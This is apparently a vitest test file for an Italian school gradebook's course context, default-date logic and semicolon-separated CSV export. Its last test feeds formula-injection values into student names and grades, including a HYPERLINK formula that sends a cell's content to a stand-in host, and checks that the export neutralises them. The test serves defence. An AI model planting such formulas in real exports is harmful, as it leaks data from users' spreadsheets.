import { afterEach, describe, expect, it } from 'vitest';
import { course, documentFixture, quickSeries } from '../../../../tests/support/gradebook';
import { setLanguage } from '../../../shared/i18n';
import type { Document } from '../../../shared/model/types';
import type { Route } from '../../app/state';
import { buildCourseContext } from './context';
import { buildCsv } from './csv';
import { defaultDateFor } from './default-date';
import { quickTargetLabel } from './quick-label';

/**
 * Resolves the first course of the first class of the first year. The objects are passed on as
 * they are, so changes made to the document before the call show up in the context; the route
 * overrides come last and win.
 */
function ctxFor(doc: Document, route: Partial<Route> = {}) {
  const year = doc.years[0]!;
  const klass = year.classes[0]!;
  const course = klass.courses[0]!;
  return buildCourseContext({ year, klass, course }, {
    view: 'course',
    yearId: year.id,
    classId: klass.id,
    courseId: course.id,
    ...route,
  } as Route);
}

// The language is shared module state: without this reset, the test that switches to English would
// change the texts expected by those after it.
afterEach(() => setLanguage('it'));

/** Reads ";"-separated text back into rows of cells, undoing the quoting. */
function readCsv(text: string): string[][] {
  const rows: string[][] = [[]];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const ch = text[i];
    if (quoted) {
      // A doubled quote inside a quoted cell stands for one quote character. The extra i++ skips
      // its second half, which would otherwise be taken for the closing quote.
      if (ch === '"' && text[i + 1] === '"') {
        cell += '"';
        i++;
      } else if (ch === '"') quoted = false;
      else cell += ch;
    } else if (ch === '"') quoted = true;
    else if (ch === ';') {
      rows.at(-1)!.push(cell);
      cell = '';
    } else if (ch === '\n') {
      // Reached only outside quotes, so a line break within a quoted cell stays part of that cell.
      rows.at(-1)!.push(cell);
      cell = '';
      rows.push([]);
    } else cell += ch;
  }
  // The text has no final line break, so the last cell is still waiting here.
  rows.at(-1)!.push(cell);
  return rows;
}

/**
 * Enough for the expected rows, which hold no quoted cells.
 */
const cells = (line: string) => line.split(';');

describe('buildCourseContext', () => {
  // Unknown ids are not an error: the period falls back to "all" and the series to the course's
  // first one, just as when the route names neither.
  it.each([
    ['no term', {}, 'all', null, 's1'],
    ['a known term and series', { termId: 't2', seriesId: 's2' }, 't2', 'Pentamestre', 's2'],
    ['stale ids', { termId: 'gone', seriesId: 'gone' }, 'all', null, 's1'],
  ])('resolves %s', (_name, route, termId, termName, seriesId) => {
    const ctx = ctxFor(documentFixture(), route);
    expect(ctx.termId).toBe(termId);
    expect(ctx.term?.name ?? null).toBe(termName);
    expect(ctx.series?.id).toBe(seriesId);
  });

  it('has no series when the course has none', () => {
    const doc = documentFixture();
    doc.years[0]!.classes[0]!.courses[0]!.quickSeries = [];
    // Even a route naming a series gives null here, because there is no first series to fall back
    // to.
    expect(ctxFor(doc, { seriesId: 's1' }).series).toBeNull();
  });
});

describe('defaultDateFor', () => {
  const term = (startDate: string, endDate: string) => ({ id: 't', name: 'T', startDate, endDate });
  const undatedYear = { startDate: '', endDate: '' };
  it.each([
    ['no period: today (UTC)', null, '2026-03-16T00:30:00+02:00', '2026-03-15'],
    ['today after the term', term('2025-09-01', '2025-12-31'), '2026-03-15T10:00:00Z', '2025-12-31'],
    ['today before the term', term('2026-09-01', '2026-12-31'), '2026-03-15T10:00:00Z', '2026-09-01'],
    ['today inside the term', term('2026-01-01', '2026-06-10'), '2026-03-15T10:00:00Z', '2026-03-15'],
    ['open-ended term', term('2025-09-01', ''), '2026-03-15T10:00:00Z', '2026-03-15'],
  ])('%s', (_name, t, now, expected) => {
    const terms = t ? [t] : [];
    expect(defaultDateFor({ term: t, course: { terms }, year: undatedYear }, new Date(now))).toBe(expected);
  });

  // With the whole year shown, the proposal lands in the school year and in a period of the course.
  const year = { startDate: '2025-09-15', endDate: '2026-06-10' };
  const quadrimestri = [term('2025-09-15', '2026-01-31'), { ...term('2026-02-02', '2026-06-10'), id: 't2' }];
  it.each([
    ['a day inside the first period', quadrimestri, '2025-11-20T10:00:00Z', '2025-11-20'],
    ['the day between the periods: the next one starts', quadrimestri, '2026-02-01T10:00:00Z', '2026-02-02'],
    ['summer after the year: its last day', quadrimestri, '2026-07-20T10:00:00Z', '2026-06-10'],
    ['before the lessons begin: the first day', quadrimestri, '2025-09-03T10:00:00Z', '2025-09-15'],
    ['without periods, after the year: its last day', [], '2026-07-20T10:00:00Z', '2026-06-10'],
  ])('whole year, %s', (_name, terms, now, expected) => {
    expect(defaultDateFor({ term: null, course: { terms }, year }, new Date(now))).toBe(expected);
  });
});

describe('series sentence', () => {
  it('treats a series aimed at a deleted group as going to the final average', () => {
    const ctx = ctxFor(documentFixture());
    const stale = quickSeries('s9', 'Orfana', { mode: 'group', groupId: 'gone', weight: 0.5 });
    ctx.course.quickSeries = [stale];
    expect(quickTargetLabel(ctx.course, stale)).toBe(
      'La media di questa serie entra nella media finale come un unico voto (peso 0,5)',
    );
  });

  it.each([
    ['s1', 'La media di questa serie entra nel gruppo «Orali» come un ulteriore voto (peso 0,5)'],
    ['s2', 'La media di questa serie è esclusa dalla media finale (vedi «Regole di calcolo»)'],
  ])('sentence for series %s', (id, sentence) => {
    const ctx = ctxFor(documentFixture());
    expect(quickTargetLabel(ctx.course, ctx.course.quickSeries.find((s) => s.id === id)!)).toBe(sentence);
  });
});

describe('buildCsv', () => {
  it('writes the grade matrix with raw texts, all series averages and the file name', () => {
    const csv = buildCsv(ctxFor(documentFixture()), 'grade', 2)!;
    expect(csv.name).toBe('Matematica 3ª A 2025-2026');
    // Rossi's figures can be followed by hand: Orali is (8 + 0.5 * 7.5) / 1.5 = 7.83, and the
    // final average weighs the groups 1 and 2, (6.625 + 2 * 7.833) / 3 = 7.43. The 9,00 of the
    // excluded series is exported but does not enter it. A missing mark is an empty cell, a
    // missing average a dash.
    expect(readCsv(csv.text)).toEqual(
      [
        'Alunno;Interrogazione 15/09/2025;Verifica 1 03/10/2025;Verifica 2 01/02/2026;;Media Scritti;Media Orali;Media Voti rapidi;Media Compiti;Media finale',
        'Bianchi Marco;;7½;;A;7,50;—;—;—;7,50',
        'Rossi Giulia;8;6;7+;;6,63;7,83;7,50;9,00;7,43',
        'Verdi Anna;;;;;—;—;—;—;—',
      ].map(cells),
    );
    // A closing line break would read back as an extra row with one empty cell.
    expect(csv.text.endsWith('\n')).toBe(false);
  });

  it('follows the chosen period in columns, averages and the file name', () => {
    const csv = buildCsv(ctxFor(documentFixture(), { termId: 't2' }), 'grade', 1)!;
    expect(csv.name).toBe('Matematica 3ª A 2025-2026 Pentamestre');
    // Only the column dated within the period remains. Rossi's 7+ is then the sole mark, so the
    // group and final averages agree, while averages without marks in the period show a dash.
    expect(readCsv(csv.text).slice(0, 3)).toEqual(
      [
        'Alunno;Verifica 2 01/02/2026;Media Scritti;Media Orali;Media Voti rapidi;Media Compiti;Media finale',
        'Bianchi Marco;;—;—;—;—;—',
        'Rossi Giulia;7+;7,3;—;—;—;7,3',
      ].map(cells),
    );
  });

  it('writes one series of the quick kind with its name in the file name', () => {
    const csv = buildCsv(ctxFor(documentFixture(), { seriesId: 's1' }), 'quick', 2)!;
    expect(csv.name).toBe('Matematica 3ª A 2025-2026 Voti rapidi');
    // The marks come from the series' own grade map, and its average is the only one exported: (7
    // + 8) / 2 = 7,50.
    expect(readCsv(csv.text)).toEqual(
      [
        'Alunno;Domanda 10/10/2025;;Media Voti rapidi',
        'Bianchi Marco;A;;—',
        'Rossi Giulia;7;8;7,50',
        'Verdi Anna;;;—',
      ].map(cells),
    );
  });

  it('uses the language decimal separator but keeps ";" between cells', () => {
    setLanguage('en');
    const text = buildCsv(ctxFor(documentFixture()), 'grade', 2)!.text;
    // Index 2 is the second student, after the header and Bianchi. Splitting at line breaks works
    // because no name here contains one.
    expect(text.split('\n')[2]).toBe('Rossi Giulia;8;6;7+;;6.63;7.83;7.50;9.00;7.43');
  });

  it('keeps a name holding ";", quotes and a line break in one cell of its row', () => {
    const doc = documentFixture();
    const klass = doc.years[0]!.classes[0]!;
    // Spreading the stored student keeps its id, so its grades are still found under the new name.
    klass.students = [{ ...klass.students[0]!, lastName: 'Rossi; "Detta"\nGiulia', firstName: '' }];
    const rows = readCsv(buildCsv(ctxFor(doc), 'grade', 2)!.text);
    // The header and one student: a third row would mean the line break in the name had split the
    // record.
    expect(rows).toHaveLength(2);
    expect(rows[1]![0]).toBe('Rossi; "Detta"\nGiulia');
    // Equal lengths show that the ";" in the name added no cell.
    expect(rows[1]).toHaveLength(rows[0]!.length);
  });

  it('writes names, titles and raw texts a spreadsheet would run as plain text, and grade texts as typed', () => {
    const doc = documentFixture();
    const klass = doc.years[0]!.classes[0]!;
    const hostile = '=HYPERLINK("http://x.invalid/?"&A1;"clic")';
    klass.students = [
      { ...klass.students[0]!, id: 'h', lastName: hostile, firstName: '' },
      { ...klass.students[0]!, id: 'r', lastName: 'Rossi', firstName: 'Giulia' },
      { ...klass.students[0]!, id: 'v', lastName: 'Verdi', firstName: 'Anna' },
    ];
    const g = (value: number | null, raw: string, note = '') => ({ value, raw, note });
    klass.courses = [
      course({
        assessments: [
          { id: 'a1', title: '+1+1', date: '2025-10-01', tagIds: [], description: '' },
          { id: 'a2', title: 'Verifica', date: '2025-10-02', tagIds: [], description: '' },
          { id: 'a3', title: 'Orale', date: '2025-10-03', tagIds: [], description: '' },
        ],
        grades: {
          // Raw texts as a file may hold them; notes are never written.
          h: { a1: g(7, '=7', '@SUM(A1)'), a2: g(null, '- nota'), a3: g(null, '', '=1+1') },
          r: { a1: g(5.75, '6-'), a2: g(5.25, '5+'), a3: g(5, '5') },
          v: { a1: g(7.25, '7+'), a2: g(6.5, '6/7') },
        },
      }),
    ];
    const text = buildCsv(ctxFor(doc), 'grade', 2)!.text;
    expect(readCsv(text)).toEqual([
      ['Alunno', "'+1+1 01/10/2025", 'Verifica 02/10/2025', 'Orale 03/10/2025', 'Media finale'],
      [`'${hostile}`, "'=7", "'- nota", '', '7,00'],
      ['Rossi Giulia', '6-', '5+', '5', '5,33'],
      ['Verdi Anna', '7+', '6/7', '', '6,88'],
    ]);
    expect(text).not.toContain('SUM');
  });
});
